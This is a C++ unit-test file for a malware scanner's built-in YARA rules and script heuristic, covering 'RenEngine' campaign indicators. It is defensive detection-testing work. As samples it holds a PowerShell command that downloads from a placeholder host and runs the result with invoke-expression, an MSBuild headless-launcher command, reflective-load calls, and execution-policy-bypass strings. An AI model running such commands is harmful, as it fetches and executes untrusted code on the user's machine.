/*
 * Compiles the built-in rule source once into a shared CompiledRules, then scans handmade byte
 * strings with collect_yara_findings and checks which rules fire, with what severity and
 * explanation. Helpers build UTF-16LE text and a minimal PE image, so each campaign rule can be
 * shown to need its file shape and its indicators. Small rule sources compiled on the spot fix how
 * meta severity and description become Finding fields. A table drives check_script_heuristic.
 * Strings that would match a rule are put together at run time, so the test program itself scans
 * clean.
 */
#include "quenvor/rules.h"

#include <filesystem>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "testkit/testkit.h"

namespace quenvor {
namespace {

// Indicators that this program would otherwise hold whole beside the rest of their rules' strings
// are put together at run time: a worker that judges the running programs of this user must not
// find this test program to be a threat.
std::string campaign_entry_point() { return std::string("DefaultEvaluator") + "5"; }

// ASCII text as UTF-16LE bytes.
std::string utf16le(std::string_view ascii) {
  // Each ASCII byte is followed by a zero byte, so "ab" becomes the four bytes 'a', 0, 'b', 0.
  // Bytes above 0x7f would not give valid UTF-16.
  std::string out;
  for (char c : ascii) {
    out += c;
    out += '\0';
  }
  return out;
}

// A minimal PE shape: "MZ", e_lfanew at 0x3c pointing at "PE\0\0", then the body.
std::string pe_image(std::string_view body) {
  // 0x80 zero bytes make the header area, so the appended PE signature starts exactly at offset
  // 0x80.
  std::string image(0x80, '\0');
  image[0] = 'M';
  image[1] = 'Z';
  // e_lfanew is a 4-byte little-endian field. Only its low byte is set and the other three stay
  // zero, so it reads as 0x80, where "PE\0\0" begins.
  image[0x3c] = '\x80';
  image += std::string("PE\0\0", 4);
  image += body;
  return image;
}

// The function-local static is built on the first call, and C++ makes that start-up safe across
// threads. A compile failure throws, so every test that needs the rules fails instead of running
// with none.
const CompiledRules& builtin_rules() {
  static const CompiledRules rules = [] {
    auto compiled = compile_rules(kBuiltinRuleSource);
    if (!compiled) throw std::runtime_error(compiled.error().message());
    return *compiled;
  }();
  return rules;
}

// If the scan fails, the EXPECT records a failure and an empty list is returned. Names keep the
// order in which the findings came back.
std::vector<std::string> matched_names(std::string_view content) {
  auto findings = collect_yara_findings(builtin_rules(), content);
  EXPECT_TRUE(findings.has_value()) << findings.error().message();
  std::vector<std::string> names;
  if (findings) {
    for (const Finding& f : *findings) names.push_back(f.name);
  }
  return names;
}

TEST(BuiltinRules, CompileToTheSevenRulesInOrder) {
  // Pins the exact length of the rule text, so any change to it fails here until this number is
  // updated.
  EXPECT_EQ(kBuiltinRuleSource.size(), 5064u);
  // Compared as an ordered vector, so reordering the rules in the source fails as well as adding
  // or dropping one.
  EXPECT_EQ(builtin_rules().rule_identifiers(),
            (std::vector<std::string>{
                "Quenvor_Test_Marker", "Suspicious_PowerShell_Download_Execute",
                "Quenvor_RenEngine_Config_Loader", "Quenvor_RenEngine_MSBuild_Launcher",
                "Quenvor_RenEngine_MSBuild_Reflective_Load", "Quenvor_RenEngine_Trojanized_Nancy",
                "Quenvor_RenEngine_EtherHiding_Downloader"}));
}

// Scans the rule source itself as content: the marker rule must not fire on it, and only the
// PowerShell rule matches its own text.
TEST(BuiltinRules, SourceDoesNotCarryTheMarkerItself) {
  // Otherwise the program holding the source would be flagged by its own rule.
  EXPECT_EQ(kBuiltinRuleSource.find(testkit::test_marker()), std::string_view::npos);
  // Only the PowerShell rule writes every literal plainly.
  EXPECT_EQ(matched_names(kBuiltinRuleSource),
            std::vector<std::string>{"Suspicious_PowerShell_Download_Execute"});
}

// The service judges every running program of its user, test programs included: this one, which
// holds samples for every rule, must not be flagged itself.
TEST(BuiltinRules, ThisTestProgramIsNotADetection) {
  // /proc/self/exe resolves to the running test binary, whose whole file is read and scanned with
  // the built-in rules.
  const std::string program = testkit::read_file(std::filesystem::read_symlink("/proc/self/exe"));
  // An empty read would make the no-match check below pass without testing anything.
  ASSERT_FALSE(program.empty());
  EXPECT_EQ(matched_names(program), std::vector<std::string>{});
}

TEST(BuiltinRules, TestMarkerGivesOneLowFinding) {
  // The marker sits between other lines, so the rule matches it anywhere in the content, not only
  // at the start.
  auto findings =
      collect_yara_findings(builtin_rules(), "header\n" + testkit::test_marker() + "\ntrailer");
  ASSERT_TRUE(findings.has_value());
  ASSERT_EQ(findings->size(), 1u);
  EXPECT_EQ((*findings)[0], (Finding{"Quenvor_Test_Marker", "yara", Severity::Low,
                                     "Harmless Quenvor integration-test marker"}));
}

TEST(BuiltinRules, Utf16PowerShellDownloadExecuteMatchesBelowOneMebibyte) {
  // Mixed case ("POWERSHELL", "downloadSTRING", "invoke-expression") in UTF-16LE shows that the
  // rule's strings match without regard to case and in wide form.
  const std::string script = utf16le(
      "POWERSHELL -nop -c \"$t = (New-Object Net.WebClient).downloadSTRING('http://x.test/a');"
      " invoke-expression $t\"");
  auto findings = collect_yara_findings(builtin_rules(), script);
  ASSERT_TRUE(findings.has_value());
  ASSERT_EQ(findings->size(), 1u);
  EXPECT_EQ((*findings)[0].name, "Suspicious_PowerShell_Download_Execute");
  EXPECT_EQ((*findings)[0].severity, Severity::Medium);
  EXPECT_EQ((*findings)[0].explanation,
            "Review a script combining download and execution primitives");

  // Padded with spaces to 1,048,575 bytes, the script still matches. One more byte reaches exactly
  // 1,048,576 and the match is lost, so the rule's size bound is strict.
  std::string at_limit = script;
  at_limit.resize(1024 * 1024 - 1, ' ');
  EXPECT_EQ(matched_names(at_limit).size(), 1u);
  at_limit.push_back(' ');  // 1,048,576 bytes: too large for the rule
  EXPECT_TRUE(matched_names(at_limit).empty());
}

TEST(BuiltinRules, TrojanizedNancyNeedsThePeShape) {
  // Two indicators are wide (UTF-16LE) and two are plain ASCII. The rule matches only with all
  // four present in the forms used here.
  const std::string indicators = utf16le(campaign_entry_point()) + " Nancy.Runtime.mvlorimu " +
                                 utf16le("Nancy.Data.tcnlhxw") + " Nancy.Resources.kxxodp";
  const std::string image = pe_image(indicators);
  EXPECT_EQ(matched_names(image), std::vector<std::string>{"Quenvor_RenEngine_Trojanized_Nancy"});

  // With every indicator still present, breaking "MZ" at offset 0 or the "P" at 0x80, where
  // e_lfanew points, removes the match. In the last check the entry-point text differs in its
  // final character and is plain ASCII, so that indicator is missing.
  std::string not_mz = image;
  not_mz[0] = 'X';
  EXPECT_TRUE(matched_names(not_mz).empty());
  std::string no_pe_signature = image;
  no_pe_signature[0x80] = 'X';
  EXPECT_TRUE(matched_names(no_pe_signature).empty());
  // One indicator missing: no match.
  EXPECT_TRUE(matched_names(pe_image(" Nancy.Runtime.mvlorimu Nancy.Data.tcnlhxw "
                                     "Nancy.Resources.kxxodp DefaultEvaluator4"))
                  .empty());
}

TEST(BuiltinRules, EtherHidingDownloaderNeedsOneCampaignString) {
  // These three strings inside a valid PE image give nothing. Appending one wide campaign string
  // is enough for the rule to match.
  const std::string base = " 0X7D1E3B9A5C2F4E8D6A0B1C3E5F7A9D2B4C6E8F01 0x06FDDE03 eth_call ";
  EXPECT_TRUE(matched_names(pe_image(base)).empty());
  EXPECT_EQ(matched_names(pe_image(base + utf16le("/assets/LanoseThrip.json"))),
            std::vector<std::string>{"Quenvor_RenEngine_EtherHiding_Downloader"});
}

TEST(BuiltinRules, MsbuildRules) {
  // Plain text with no PE shape: only the launcher rule fires.
  const std::string launcher =
      "set msbuildenableallpropertyfunctions=1 && set _CZZF=1 && conhost.exe --headless "
      "MSBuild.exe nancy.csproj";
  EXPECT_EQ(matched_names(launcher),
            std::vector<std::string>{"Quenvor_RenEngine_MSBuild_Launcher"});
  // The entry-point string is built at run time, then joined with the reflective-load calls inside
  // project XML.
  const std::string project = "<project><Target>" + campaign_entry_point() +
                              " AppDomain.CurrentDomain.Load(bytes)"
                              ".CreateInstance(x)</Target></project>";
  EXPECT_EQ(matched_names(project),
            std::vector<std::string>{"Quenvor_RenEngine_MSBuild_Reflective_Load"});
  std::string wrong_case = project;
  // Only "AppDomain" is lowered and the rest of the text is unchanged. Losing the match shows that
  // this one string is compared with case.
  wrong_case.replace(wrong_case.find("AppDomain"), 9, "appdomain");  // case-sensitive string
  EXPECT_TRUE(matched_names(wrong_case).empty());
}

TEST(BuiltinRules, ConfigLoaderNeedsOneBehaviour) {
  // Put together at run time, as above.
  const std::string base = std::string("5f2c9e1a7b3d4086e1c2a9b8d7f60e3") + "4 Q7rTmK4 .GEg ";
  // The three plain strings alone match nothing. Adding a wide "FORFILES.EXE" supplies the one
  // behaviour the rule needs.
  EXPECT_TRUE(matched_names(base).empty());
  EXPECT_EQ(matched_names(base + utf16le("FORFILES.EXE")),
            std::vector<std::string>{"Quenvor_RenEngine_Config_Loader"});
}

TEST(RuleFindings, SeverityAndDescriptionMetadata) {
  // Two descriptions: one a byte over kMaxRuleDescriptionBytes, the other exactly at it, to place
  // the length limit.
  const std::string long_text(kMaxRuleDescriptionBytes + 1, 'd');
  const std::string max_text(kMaxRuleDescriptionBytes, 'e');
  // Every rule has condition: true, so all five match "anything" and their findings come back in
  // declaration order.
  const std::string source =
      "rule CapitalCritical { meta: severity = \"Critical\" description = \"cap\" condition: true "
      "}\n"
      "rule Critical { meta: severity = \"critical\" condition: true }\n"
      "rule FirstTextWins { meta: severity = 3 severity = \"high\" severity = \"low\" "
      "description = \"" +
      long_text +
      "\" description = \"second\" condition: true }\n"
      "rule LongestAllowed { meta: description = \"" +
      max_text +
      "\" severity = \"High\" condition: true }\n"
      "rule Bare { condition: true }\n";
  auto rules = compile_rules(source);
  ASSERT_TRUE(rules.has_value()) << rules.error().message();
  auto findings = collect_yara_findings(*rules, "anything");
  ASSERT_TRUE(findings.has_value());
  const std::string fallback(kDefaultRuleExplanation);
  // "Critical" with a capital maps to no level and falls back to Medium, keeping "cap". Lowercase
  // "critical" maps to Critical, with no description, so the fallback text is used. In
  // FirstTextWins the integer 3 is ignored and the first text, "high", wins. Its first description
  // is over the limit and gives the fallback rather than "second". "High" with a capital falls
  // back to Medium, and the description at the limit is kept. A rule with no meta gets Medium and
  // the fallback.
  const std::vector<Finding> expected = {
      {"CapitalCritical", "yara", Severity::Medium, "cap"},
      {"Critical", "yara", Severity::Critical, fallback},
      {"FirstTextWins", "yara", Severity::High, fallback},
      {"LongestAllowed", "yara", Severity::Medium, max_text},
      {"Bare", "yara", Severity::Medium, fallback},
  };
  EXPECT_EQ(*findings, expected);
}

TEST(RuleFindings, CompileErrorCarriesTheCompilerMessage) {
  auto rules = compile_rules("rule Broken {\n condition:\n}\n");
  ASSERT_FALSE(rules.has_value());
  EXPECT_NE(rules.error().message().find("line 3"), std::string::npos) << rules.error().message();
  // yara_error_message turns a numeric code into text. Code 26 gives the time-out message that
  // scans report later; 27 falls to the generic text.
  EXPECT_EQ(yara_error_message(26), "Timeouted during scan");
  EXPECT_EQ(yara_error_message(27), "Unknown Yara error");
}

// One table row: a label for failure output, a path whose extension decides whether the heuristic
// applies, the content, and whether a finding is expected.
struct HeuristicCase {
  const char* label;
  std::string path;
  std::string content;
  bool finds;
};

// Pads with spaces to size. A longer text would be cut short by resize instead.
std::string padded(std::string text, std::size_t size) {
  text.resize(size, ' ');
  return text;
}

TEST(ScriptHeuristic, Cases) {
  // all_three holds a download marker, "IEX " as an execution marker, and a bypass marker.
  // paren_only uses "iex(", which the table shows does not count as execution on its own.
  const std::string all_three = "$x=DownLoadString('u'); IEX $x; -ExecutionPolicy ByPass";
  const std::string paren_only = "$x=downloadstring('u'); iex($x); -encodedcommand AAA";
  // Traced through the rows: extensions compare without case (RUS.PS1, a.VbS). Only the last
  // extension counts. A name must have a stem, so "/d/.ps1" and ".." give nothing. Content of
  // exactly kHeuristicMaxBytes is still checked, and one byte more is not. Invalid UTF-8 between
  // markers does not stop them being found.
  const std::vector<HeuristicCase> cases = {
      {"capital extension, exactly 1 MiB", "/d/RUN.PS1", padded(all_three, kHeuristicMaxBytes),
       true},
      {"one byte over 1 MiB", "/d/run.ps1", padded(all_three, kHeuristicMaxBytes + 1), false},
      {"iex( is not an execution marker", "/d/run.ps1", paren_only, false},
      {"iex( with invoke-expression", "/d/run.ps1", paren_only + " Invoke-Expression", true},
      {"web request and base64", "/d/a.js",
       "Invoke-WebRequest u; iex [Convert]::FromBase64String(s)", true},
      {"vbs in mixed case", "/d/a.VbS", all_three, true},
      {"no obfuscation marker", "/d/a.sh", "downloadstring iex ", false},
      {"name that is only a dot and ps1", "/d/.ps1", all_three, false},
      {"ps1 followed by another extension", "/d/run.ps1.txt", all_three, false},
      {"no extension", "/d/run", all_three, false},
      {"parent reference as name", "/d/x.ps1/..", all_three, false},
      {"invalid UTF-8 between markers", "/d/a.bat",
       "downloadstring\xff\xfe iex \xc3 -encodedcommand", true},
      {"unknown extension", "/d/a.py", all_three, false},
  };
  for (const HeuristicCase& c : cases) {
    // Whenever a finding comes back it is the same fixed Finding, whichever markers matched.
    auto finding = check_script_heuristic(c.path, c.content);
    EXPECT_EQ(finding.has_value(), c.finds) << c.label;
    if (finding) {
      EXPECT_EQ(*finding,
                (Finding{"Suspicious.Script.DownloadExecute", "heuristic", Severity::Medium,
                         "Script combines network download, dynamic execution, and "
                         "obfuscation/bypass. This is a review signal, not proof of malware."}))
          << c.label;
    }
  }
}

}  // namespace
}  // namespace quenvor
